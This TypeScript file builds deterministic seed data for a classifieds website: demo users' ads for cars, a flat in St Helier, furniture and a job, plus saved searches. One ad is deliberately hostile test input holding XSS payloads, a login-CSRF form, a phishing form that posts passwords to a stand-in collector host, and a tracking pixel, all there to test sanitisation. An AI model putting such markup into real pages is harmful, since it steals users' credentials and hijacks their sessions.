// The seed: a pure function of (count, seed number, time), so benchmarks can build the same
// data without a database.
import type { Ad, Catalogue } from '../model.ts';
import { ADMIN_USER_ID, DEMO_USER_ID, DRAFT, PUBLISHED } from '../model.ts';
import { DAY, formatDate } from '../time.ts';
import { minimalEntry, type MinimalEntry } from '../records.ts';
import { FIRST_AD_ID, generateAds } from './ads.ts';
import { buildCatalogue } from './catalogue.ts';
import { seededRandom } from './random.ts';

export { buildCatalogue } from './catalogue.ts';
export { FIRST_AD_ID } from './ads.ts';

export interface SeedOptions {
  /** How many ads of the public (ads of the demo logins come on top). */
  count: number;
  /** The seed number: the same number gives the same data. */
  seed: number;
  /** The moment the data is dated around, in milliseconds. */
  now: number;
  /** The staging data set: a test category of its own. */
  staging?: boolean;
}

export interface SeedData {
  catalogue: Catalogue;
  ads: Ad[];
  /** The demo user's favourites, by ad number. */
  demoFavourites: number[];
  demoSearchList: Record<string, { SearchParameters: string }>;
}

/** Ads that belong to the demo logins, so that their account screens have something in each group. */
function ownedAds(firstId: number, now: number): Ad[] {
  const minute = Math.floor(now / 60000) * 60000;
  const base = {
    isBulk: false,
    featured: false,
    spotlight: false,
    email: 'demo@example.com',
    phone: '',
    mobile: '07797 100200',
    dateUpdated: '',
  };
  const at = (days: number): string => formatDate(minute + days * DAY);
  const ads: Ad[] = [
    {
      ...base,
      id: firstId,
      ownerId: DEMO_USER_ID,
      catMain: 8,
      catSub: 91,
      state: DRAFT,
      price: 40,
      title: 'Pushchair - barely used!!',
      description: 'Folds flat, fits in a small boot.\nRain cover included.',
      dateCreated: at(-2),
      dateActive: '',
      stopPublish: '',
      rate: {
        isNew: true,
        categoryPricingIndex: 2,
        extras: { Spotlight: true, Featured: true },
        discounts: {},
      },
      images: [`/images/ads/${firstId}/1.jpg`],
    },
    {
      ...base,
      id: firstId + 1,
      ownerId: DEMO_USER_ID,
      catMain: 1,
      catSub: 21,
      state: PUBLISHED,
      price: 4250,
      title: '2012 Toyota Yaris 1.0 VVT-i',
      description: 'Low mileage, full service history.\n<b>New MOT.</b>',
      featured: true,
      dateCreated: at(-20),
      dateActive: at(-18),
      stopPublish: at(10),
      rate: {
        isNew: false,
        categoryPricingIndex: 2,
        extras: { Spotlight: false, Featured: true },
        discounts: {},
      },
      images: [`/images/ads/${firstId + 1}/1.jpg`, `/images/ads/${firstId + 1}/2.jpg`],
      vehicle: { make: 'Toyota', model: 'Yaris', year: '2012', mileage: '48,000', dealer: false },
    },
    {
      ...base,
      id: firstId + 2,
      ownerId: DEMO_USER_ID,
      catMain: 5,
      catSub: 61,
      state: PUBLISHED,
      price: 60,
      title: 'Oak bookcase',
      description: 'Solid oak, five shelves.',
      dateCreated: at(-12),
      dateActive: at(-11),
      stopPublish: at(3),
      rate: {
        isNew: false,
        categoryPricingIndex: 1,
        extras: { Spotlight: false, Featured: false },
        discounts: {},
      },
      images: [],
    },
    {
      ...base,
      id: firstId + 3,
      ownerId: DEMO_USER_ID,
      catMain: 4,
      catSub: 51,
      state: PUBLISHED,
      price: 1650,
      title: '2 bed flat to let, St Helier',
      description: 'Second floor flat close to town.\nAvailable now.',
      dateCreated: at(-40),
      dateActive: at(-33),
      stopPublish: at(-5),
      rate: {
        isNew: false,
        categoryPricingIndex: 1,
        extras: { Spotlight: false, Featured: false },
        discounts: {},
      },
      images: [`/images/ads/${firstId + 3}/1.jpg`],
      property: {
        location: 'Jersey: St Helier',
        bedrooms: 2,
        bathrooms: 1,
        livingRooms: 1,
        parkingSpaces: 1,
        qualification: 'Entitled',
        tenure: 'RENTAL',
        rentFrequency: 'PCM',
      },
    },
    {
      ...base,
      id: firstId + 4,
      ownerId: ADMIN_USER_ID,
      catMain: 3,
      catSub: 45,
      state: PUBLISHED,
      price: 0,
      title: 'Weekend Receptionist',
      description: 'Saturday and Sunday mornings at a busy practice.',
      email: 'admin@example.com',
      dateCreated: at(-6),
      dateActive: at(-6),
      stopPublish: at(8),
      rate: {
        isNew: false,
        categoryPricingIndex: 0,
        extras: { Spotlight: false, Featured: false },
        discounts: {},
      },
      images: [],
      job: {
        salary: '',
        location: 'St Helier',
        agency: '',
        jobRef: '',
        fullTime: false,
        contract: 'Permanent',
      },
    },
    {
      // Texts with markup and script, as careless or hostile advertisers send them.
      ...base,
      id: firstId + 5,
      ownerId: null,
      catMain: 6,
      catSub: 73,
      state: PUBLISHED,
      price: 35,
      title: "Vintage radio <script>alert('title')</script> WORKS!!!!",
      description:
        'Valve radio, warms up in a minute.<script>alert(\'description\')</script>\n<img src="x" onerror="alert(\'picture\')">\n<a href="javascript:alert(\'link\')">More details</a>' +
        // A form that logs its viewer in as someone else, one that sends a password elsewhere, and
        // a picture from another host that would tell it who opened the ad; the service's own stays.
        '\n<form action="/jsonif.aspx" method="post"><input type="hidden" name="service" value="USERLOGIN"><input type="hidden" name="Username" value="crook@example.com"><input type="hidden" name="Password" value="crook1234"><button>Tap here for more photos</button></form>' +
        '\n<form action="https://collector.example/steal" method="post">Confirm your password <input type="password" name="password"><input type="submit" value="Confirm"></form>' +
        `\n<img src="https://tracker.example/pixel.gif?ad=radio" alt="Tracker"><img src="/images/ads/${firstId + 5}/1.jpg?preset=det-preview" alt="Radio dial">`,
      email: 'radio@example.com',
      dateCreated: at(-1),
      dateActive: at(-1),
      stopPublish: at(20),
      rate: null,
      images: [`/images/ads/${firstId + 5}/1.jpg`],
    },
  ];
  for (const ad of ads) if (ad.dateUpdated === '') ad.dateUpdated = ad.dateActive;
  return ads;
}

export function generateSeed(options: SeedOptions): SeedData {
  const catalogue = buildCatalogue(options.staging ?? false);
  const random = seededRandom(options.seed);
  const count = Math.max(0, Math.floor(options.count));
  const ads = generateAds(catalogue, count, random, options.now);
  ads.push(...ownedAds(FIRST_AD_ID + count, options.now));
  const demoFavourites = [1, 4, 9].filter((n) => n < count).map((n) => FIRST_AD_ID + n);
  return {
    catalogue,
    ads,
    demoFavourites,
    demoSearchList: {
      'Cars under £5,000': { SearchParameters: '/vehicles/cars/pmax/5000' },
      '2 bed flats in St Helier': { SearchParameters: '/property/to-rent/jersey/st-helier/pbed/2' },
    },
  };
}

/** The minimal index entries of `count` seeded ads, as the index service sends them. */
export function minimalIndexEntries(count: number, seed = 1, now = Date.now()): MinimalEntry[] {
  const catalogue = buildCatalogue(false);
  return generateAds(catalogue, count, seededRandom(seed), now).map(minimalEntry);
}
